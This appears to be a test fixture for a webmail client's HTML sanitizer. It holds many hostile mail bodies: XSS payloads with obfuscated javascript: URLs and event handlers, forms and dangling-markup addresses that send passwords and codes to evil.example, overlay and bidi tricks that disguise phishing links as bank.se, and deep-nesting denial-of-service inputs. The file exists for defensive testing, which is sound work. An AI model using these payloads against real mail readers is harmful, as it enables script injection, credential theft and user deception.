'use strict';
// Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
// would set window.__pwned; one that navigated would change the page's address or ask for
// evil.example; one that escaped would draw outside the reading pane. shows: a text the
// reader must see; asks: the sites the link check must name for the first link, [claimed, real],
// or for every link with every: true.
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

const CASES = [
  { name: 'script tags', html: '<p>Hej</p><script>window.__pwned="script"</script><SCRIPT SRC="http://evil.example/x.js"></SCRIPT>' },
  {
    name: 'event handlers in any case',
    html: `<img src="${GIF}" OnErRoR="window.__pwned='onerror'" onload="window.__pwned='onload'">` +
      '<div ONMOUSEOVER="window.__pwned=\'over\'" onclick="window.__pwned=\'click\'" onfocus="window.__pwned=\'focus\'" tabindex="0">Peka här</div>' +
      '<svg onload="window.__pwned=\'svgload\'" width="20" height="20"></svg>' +
      '<details open ontoggle="window.__pwned=\'toggle\'"><summary>Mer</summary>text</details>',
  },
  {
    name: 'javascript: with tabs, newlines, capitals and entities',
    html: '<a href="java&#9;script:window.__pwned=\'tab\'">Länk 1</a> ' +
      '<a href="jav&#10;ascript:window.__pwned=\'nl\'">Länk 2</a> ' +
      '<a href="JAVASCRIPT:window.__pwned=\'caps\'">Länk 3</a> ' +
      '<a href=" &#x0B;&#1;javascript:window.__pwned=\'ctl\'">Länk 4</a> ' +
      '<a href="&#106;avascript:window.__pwned=\'entity\'">Länk 5</a> ' +
      '<a href="vbscript:msgbox(1)">Länk 6</a>',
  },
  {
    name: 'data:text/html addresses',
    html: '<a href="data:text/html,<script>parent.__pwned=\'data\'</script>">Data</a>' +
      '<a href="DATA:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+" target="_blank">Data 2</a>' +
      `<img src="${GIF}" alt="bild">`,
  },
  {
    name: 'expression( and script in style attributes',
    html: '<div style="width: expression(window.__pwned=\'expr\')">Stil 1</div>' +
      '<div style="background:url(javascript:window.__pwned=\'bg\')">Stil 2</div>' +
      '<div style="behavior: url(x.htc)">Stil 3</div><p style="color: #1d5d8a">Vanlig stil</p>',
  },
  {
    name: '@import in style elements',
    html: '<style>@import url("http://evil.example/a.css"); @IMPORT \'http://evil.example/b.css\'; p.ok { color: rgb(0, 128, 0) }</style><p class="ok">Grön</p>',
  },
  {
    name: 'forms and their fields',
    html: '<form action="http://evil.example/steal" method="post"><label>Lösenord <input name="pw" type="password"></label>' +
      '<textarea>x</textarea><select><option>1</option></select><button formaction="http://evil.example/b">Logga in</button></form><p>Efter</p>',
  },
  {
    name: 'iframes, objects and embeds',
    html: '<iframe src="http://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>' +
      '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/y.swf"><frameset><frame src="http://evil.example/f"></frameset>',
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=http://evil.example/refresh"><p>Vänta</p>' },
  { name: '<base> and a relative link', html: '<base href="http://evil.example/"><a href="sida.html">Relativ länk</a><a href="//evil.example/x">Protokollös</a>' },
  {
    name: 'SVG with scripts, links and animation',
    html: '<svg width="200" height="60" xmlns:xlink="http://www.w3.org/1999/xlink"><script>window.__pwned="svgscript"</script>' +
      '<a xlink:href="javascript:window.__pwned=\'svglink\'"><text x="5" y="15">SVG-länk</text></a>' +
      '<a href="http://evil.example/svg"><text x="5" y="35">SVG 2</text></a>' +
      '<a id="anim"><animate attributeName="href" values="javascript:window.__pwned=\'anim\'"/><set attributeName="href" to="http://evil.example/set"/><text x="5" y="55">SVG 3</text></a>' +
      '<foreignObject><iframe src="http://evil.example/fo"></iframe></foreignObject></svg>',
  },
  {
    name: 'image maps',
    html: `<img src="${GIF}" usemap="#karta" width="120" height="40" alt="karta">` +
      '<map name="karta"><area shape="rect" coords="0,0,60,40" href="javascript:window.__pwned=\'area\'">' +
      '<area shape="rect" coords="60,0,120,40" href="http://evil.example/area" target="_blank"></map>',
  },
  {
    name: ':host styles',
    html: '<style>:host { position: fixed; inset: 0; z-index: 99999; background: red } ' +
      ':host-context(body) { position: fixed !important; top: 0 } :HOST(.mail-body) { transform: scale(5) } ' +
      ':\\68 ost { position: fixed; inset: 0 } & { position: fixed; inset: 0 } :scope { position: fixed; inset: 0 } ' +
      '@media screen { :host { position: fixed; left: -500px } } ' +
      '@scope { :scope { position: fixed; inset: 0 } } p { color: rgb(0, 0, 128) }</style><p>Värd</p>',
  },
  {
    name: 'position:fixed overlays and huge boxes',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.6)">Falsk knapp: Logga in</div>' +
      '<div style="position:absolute;left:-3000px;top:-3000px;width:9000px;height:9000px;background:red"></div>' +
      '<div style="margin-left:-2000px;width:5000px;transform:translateY(-3000px);background:blue">Utanför</div>' +
      '<style>.x { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh }</style><div class="x">Täcker</div>',
  },
  {
    name: 'the body element of the mail',
    html: '<html><head><style>body { position: fixed }</style></head><body onload="window.__pwned=\'bodyload\'" ' +
      'style="position:fixed;inset:0;z-index:99999;background:red">Kropp</body></html>',
  },
  {
    name: 'elements named like DOM methods',
    html: '<form name="querySelectorAll"><input name="remove"><input name="attributes"><input name="nodeType"></form>' +
      '<img name="querySelectorAll" alt=""><img name="body" alt=""><img name="getElementsByTagName" alt="">' +
      '<img name="importNode" alt=""><embed name="createElement"><p>Texten syns ändå.</p>',
    shows: 'Texten syns ändå.',
  },
  {
    name: 'hidden text after and before a link address',
    html: '<p><a href="https://evil.example/login">https://www.bank.se<span style="font-size:0"> x</span></a></p>' +
      '<p><a href="https://evil.example/x"><span style="display:none">Gå till </span>www.bank.se</a></p>',
    shows: 'https://www.bank.se',
    asks: ['bank.se', 'evil.example'],
  },
  {
    // Each way the mail can hide a word: the first word names the link's real site.
    name: 'hidden first words that name the real site',
    html: '<style>.gone { font-size: 0 }</style>' + ['font-size:0', 'color:transparent', 'display:none', 'opacity:0',
      'display:inline-block;width:0;overflow:hidden', 'position:absolute;clip:rect(0 0 0 0)'].map((style) => `<span style="${style}">evil.example </span>`)
      .concat(['<span hidden>evil.example </span>', '<span class="gone">evil.example </span>', '<rp>evil.example </rp>'])
      .map((hidden) => `<p><a href="https://evil.example/">${hidden}www.bank.se</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'a hidden end that makes the shown site a subdomain of another',
    html: '<style>.gone { display: none }</style><p><a href="https://bank.se.evil.example/">bank.se<span style="font-size:0">.evil.example</span></a></p>' +
      '<p><a href="https://bank.se.evil.example/login">https://bank.se<span class="gone">.evil.example</span>/login</a></p>',
    asks: ['bank.se', 'bank.se.evil.example'],
    every: true,
  },
  {
    // Each shows "www.bank.se" from text written backwards or out of order, a space of no
    // size between its pieces.
    name: 'reversed or reordered link text',
    html: '<style>.rev { direction: rtl; unicode-bidi: bidi-override }</style>' +
      ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
        '<span dir="rtl" style="unicode-bidi:bidi-override">es<span style="font-size:0"> </span>.knab.www</span>',
        '<span class="rev">es<span style="font-size:0"> </span>.knab.www</span>',
        '<span style="display:inline-flex"><span style="order:3">se</span><span style="order:2">.bank<span style="font-size:0"> </span>.</span><span style="order:1">www</span></span>',
        '<span dir="rtl"><bdi>se</bdi>.<bdi>bank</bdi><span style="font-size:0"> </span>.<bdi>www</bdi></span>']
        .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'link text that is no text of the source: an alt text and ruby text',
    html: '<p><a href="https://evil.example/"><img alt="www.bank.se"></a></p>' +
      '<p><a href="https://evil.example/"><ruby><span style="font-size:0">evil.example</span><rt style="font-size:16px">www.bank.se</rt></ruby></a></p>',
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'text the style sheet puts into links, and the mail\'s fonts',
    html: '<style>a.g::before { content: "www.bank.se" } a.g::after { content: attr(title) } ' +
      '@keyframes k { to { content: "www.bank.se" } } b.g::before { content: ""; animation: k 1ms forwards } ' +
      '@font-face { font-family: Kvitto; src: url(http://evil.example/kvitto.woff) } p { font-family: Kvitto, serif }</style>' +
      '<p><a class="g" title="www.bank.se" href="https://evil.example/"></a><b class="g"></b>Brevets text.</p>',
    shows: 'Brevets text.',
  },
  {
    name: 'a right-to-left override in a link address',
    html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
    asks: ['bank.se', 'evil.example'],
  },
  {
    name: 'rules for the page\'s wrapper',
    html: '<style>.wrap, div { position: fixed !important; inset: 0 !important; height: 21px !important }</style><p>Brevet syns.</p>',
    shows: 'Brevet syns.',
  },
  {
    name: 'unclosed quotes in addresses (dangling markup)',
    html: '<img src=\'http://evil.example/a?<p>Ditt nya lösenord: hemligt123</p><p>Hälsningar, Banken\' alt="">' +
      '<table background=\'http://evil.example/b?\n<p>hemligt456</p>\'><tr><td>Cell</td></tr></table>' +
      '<div style="background-image: url(\'http://evil.example/c?<b>hemligt789</b>">Stil</div>' +
      '<a href="https://evil.example/d?\nhemligt">Länk</a><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'addresses that swallow the rest of one line',
    html: '<img src=\'http://evil.example/e?Din kod: 482913. Hälsningar, Banken\' alt="">' +
      '<video poster=\'http://evil.example/f?kod 1234\'></video><svg width="10" height="10"><image href=\'http://evil.example/g?kod 5678\'/></svg>' +
      '<table background=\'http://evil.example/h?kod 9012\'><tr><td>Cell</td></tr></table>' +
      '<img srcset=\'http://evil.example/i?kod 3456 1x\' alt=""><div style=\'background:url("http://evil.example/j?kod 7890\'>Stil</div>' +
      '<style>p.u { background: url("http://evil.example/k?kod 1122") }</style><p class="u">Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'CSS nested 20,000 deep',
    html: '<style>' + '.x{'.repeat(20000) + 'color:red' + '}'.repeat(20000) + '</style>' +
      '<div style="' + 'x:{'.repeat(20000) + '">Stil</div><p>Texten efter den djupa stilen.</p>',
    shows: 'Texten efter den djupa stilen.',
  },
  {
    name: 'HTML nested 10,000 deep',
    html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
    shows: 'Längst in.',
  },
];

// Runs in the page with a case shown: what went wrong, each list empty when nothing did.
// shows: the case's text the reader must see (or null).
function inspect(shows) {
  const host = document.querySelector('.mail-body');
  const root = host.shadowRoot;
  // The page's own part of the body, then the mail's tree inside its wrapper.
  const roots = [root, root.querySelector('.wrap').shadowRoot].filter(Boolean);
  const all = roots.flatMap((r) => [...r.querySelectorAll('*')]);
  const pane = document.querySelector('#main-pane').getBoundingClientRect();
  const hr = host.getBoundingClientRect();
  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [], generated: [] };
  // An address holding a raw space, a quote or markup (in srcset: a quote or markup).
  const dangling = (name, value) => {
    const v = value.trim();
    if (name === 'style') {
      return v.toLowerCase().split('url(').slice(1).some((u) => /[\s"'<>]/.test(u.split(')')[0].trim().replace(/^(["'])(.*)\1$/s, '$2')));
    }
    return /["'<>]/.test(v) || (name !== 'srcset' && /\s/.test(v) && !/^mailto:/i.test(v));
  };
  for (const el of all) {
    for (const a of el.attributes) {
      const name = a.name.toLowerCase();
      if (name.startsWith('on')) out.handlers.push(el.localName + ' ' + a.name);
      if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) && dangling(name, a.value)) {
        out.dangling.push(el.localName + ' ' + a.name);
      }
    }
    // The mail's style sheets put no text into the page.
    for (const pseudo of ['::before', '::after']) {
      const content = getComputedStyle(el, pseudo).content;
      if (!/^(none|normal|""|open-quote|close-quote)$/.test(content)) out.generated.push(el.localName + pseudo + ' ' + content);
    }
    let depth = 0;
    for (let p = el; p; p = p.parentElement) depth++;
    if (depth > 200) out.deep.push(depth);
  }
  out.deep = out.deep.length ? [Math.max(...out.deep)] : [];
  out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link)$/.test(e.localName)).map((e) => e.localName);
  for (const st of all.filter((e) => e.localName === 'style')) {
    for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
  }
  if (hr.left < pane.left - 0.5 || hr.right > pane.right + 0.5 || hr.top < pane.top - 0.5) out.outside.push('host ' + JSON.stringify(hr));
  // Whatever the mail draws stays in its host: every point of the window outside it
  // shows the page itself.
  for (let x = 5; x < innerWidth; x += 40) {
    for (let y = 5; y < innerHeight; y += 40) {
      if (x >= hr.left && x <= hr.right && y >= hr.top && y <= hr.bottom) continue;
      if (document.elementFromPoint(x, y) === host) out.outside.push(`${x},${y}`);
    }
  }
  // The text the reader must see is drawn inside the host, and the toolbar and
  // header are there to act on the mail.
  if (!document.querySelector('.toolbar .btn') || document.querySelector('.reader h2.subject')?.textContent !== 'Farligt') out.hidden.push('no toolbar or header');
  if (shows) {
    const texts = roots.flatMap((r) => {
      const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT);
      const found = [];
      while (w.nextNode()) if (w.currentNode.data.includes(shows)) found.push(w.currentNode);
      return found;
    });
    const range = document.createRange();
    if (texts.length) range.selectNodeContents(texts[0]);
    const r = texts.length ? range.getBoundingClientRect() : null;
    const cx = r ? r.left + Math.min(r.width, 20) / 2 : 0;
    const cy = r ? r.top + r.height / 2 : 0;
    if (!r || r.width < 1 || r.height < 1 || cx < hr.left || cx > hr.right || cy < hr.top || cy > hr.bottom ||
      document.elementFromPoint(cx, cy) !== host) out.hidden.push(shows + ' ' + JSON.stringify(r));
  }
  // Every kind of activation of every link is cancelled.
  for (const link of all.filter((e) => e.localName === 'a' || e.localName === 'area')) {
    for (const init of [{ button: 0 }, { button: 0, ctrlKey: true }, { button: 0, shiftKey: true }]) {
      const ev = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true, ...init });
      link.dispatchEvent(ev);
      if (!ev.defaultPrevented) out.prevented.push('click ' + link.outerHTML.slice(0, 60));
    }
    const aux = new MouseEvent('auxclick', { bubbles: true, cancelable: true, composed: true, button: 1 });
    link.dispatchEvent(aux);
    if (!aux.defaultPrevented) out.prevented.push('auxclick ' + link.outerHTML.slice(0, 60));
  }
  closeModal();
  return out;
}

// Runs in the page with a case shown: clicks its first link, or every link, as the reader does,
// and gives for each the sites the link check's question named (empty: no question).
function asked(every) {
  const mail = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap').shadowRoot;
  const links = Array.from(mail.querySelectorAll('a'));
  return (every ? links : links.slice(0, 1)).map((link) => {
    closeModal();
    link.click();
    const named = Array.from(document.querySelectorAll('#modal p strong'), (e) => e.textContent);
    closeModal();
    return named;
  });
}

// Runs in the page: waits until the shown body stops growing (a large one is copied a slice
// at a time).
async function settle() {
  const count = () => {
    const root = document.querySelector('.mail-body').shadowRoot;
    const mail = root.querySelector('.wrap') && root.querySelector('.wrap').shadowRoot;
    return root.querySelectorAll('*').length + (mail ? mail.querySelectorAll('*').length : 0);
  };
  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 50)));
  for (let before = -1, now = count(); now !== before; before = now, now = count()) await frame();
}

// Runs in the page, given [body, its last text, 'html' or 'text']: shows a mail body as the
// reading view does; given [subject, its last text, 'row']: clicks the list's row of that
// subject, so the times run from the click through open_message to the drawn body. Measures
// the first frame with the body, the whole body copied (its last text is there), and the
// longest time the page did not answer (a timer asked every 5 ms).
async function measure([body, last, kind = 'html']) {
  let prev = performance.now();
  let stall = 0;
  const beat = setInterval(() => {
    const now = performance.now();
    stall = Math.max(stall, now - prev);
    prev = now;
  }, 5);
  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0)));
  const start = performance.now();
  if (kind === 'row') {
    Array.from(document.querySelectorAll('#list .msg-row')).find((r) => r.textContent.includes(body)).click();
    while (!(S.mode === 'read' && S.view.subject === body && document.querySelector('.mail-body')) && performance.now() - start < 60000) {
      await new Promise((r) => setTimeout(r, 1));
    }
  } else {
    S.view = Object.assign({}, S.view, { html: kind === 'html' ? body : undefined, text: kind === 'html' ? '' : body,
      uid: 990000 + Math.floor(Math.random() * 1000) });
    S.mode = 'read';
    renderMain();
  }
  const rendered = performance.now() - start;
  await frame();
  const first = performance.now() - start;
  // The mail's last element holds its last text once the whole body is there.
  const tail = () => {
    const wrap = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap');
    let end = (wrap.shadowRoot || wrap).lastElementChild;
    // Inside the page's own block in the mail's tree, when there is one.
    if (end && end.localName === 'div' && !end.className && end.lastElementChild) end = end.lastElementChild;
    return Boolean(end && end.textContent.includes(last));
  };
  while (!tail() && performance.now() - start < 60000) await frame();
  const done = performance.now() - start;
  await frame();
  clearInterval(beat);
  return { rendered: Math.round(rendered), first: Math.round(first), done: Math.round(done), stall: Math.round(stall) };
}

// A plain-text mail of about `bytes`, a web address on every line, ending in `last`.
function longText(bytes, last) {
  let text = '';
  for (let i = 0; text.length < bytes; i++) {
    text += `Rad ${i}: läs mer på https://www.tradgard.example/artikel/${i}. Vi ses i paviljongen på lördag klockan tio.\n`;
  }
  return text + last;
}

// A newsletter of about `bytes` (cards, pictures, links, a style sheet of 300 rules) ending in `last`.
function newsletter(bytes, last) {
  const card = '<table width="600" cellpadding="0" cellspacing="0" class="c7"><tr><td style="padding:10px;font-family:Arial;color:#333">' +
    '<h1>Trädgårdsföreningen – juni</h1><img src="http://bilder.example/sommar.png" width="600" height="240" alt="Sommaräng">' +
    '<div class="card"><h2>Växtbytardag på lördag</h2><p>Ta med sticklingar och frön. Vi bjuder på kaffe och kanelbullar i paviljongen.</p>' +
    '<a class="btn" href="https://www.tradgard.example/vaxtbyte">Läs mer</a></div><div class="card"><h2>Ny kurs: odla i pallkrage</h2>' +
    '<p>Fyra kvällar i augusti. Anmälan senast den 30 juni.</p><p><a href="https://www.tradgard.example/kurser">www.tradgard.example/kurser</a></p></div>' +
    '</td></tr></table>\n';
  let css = '';
  for (let i = 0; i < 300; i++) css += `.c${i} td.x${i} { color: #${(i * 4321).toString(16).padStart(6, '0')}; padding: ${i % 9}px } @media (max-width: 600px) { .c${i} { width: 100% !important } }\n`;
  let html = '<html><head><style>' + css + '</style></head><body style="font-family: Arial, sans-serif">';
  while (html.length < bytes) html += card;
  return html + '<p>' + last + '</p></body></html>';
}

// Mails with one long attribute, each ending in `last`: a 240 KB style attribute of repeated
// "url(" and a 400 KB title.
function longAttributes(last) {
  return [
    ['240 KB style attribute of url(', '<div style="background:' + 'url('.repeat(60 * 1024) + '">Stil</div><p>' + last + '</p>'],
    ['400 KB title', '<p title="' + 'En mycket lång titel. '.repeat(400 * 1024 / 22) + '">Titel</p><p>' + last + '</p>'],
  ];
}

module.exports = CASES;
module.exports.inspect = inspect;
module.exports.asked = asked;
module.exports.measure = measure;
module.exports.settle = settle;
module.exports.newsletter = newsletter;
module.exports.longText = longText;
module.exports.longAttributes = longAttributes;
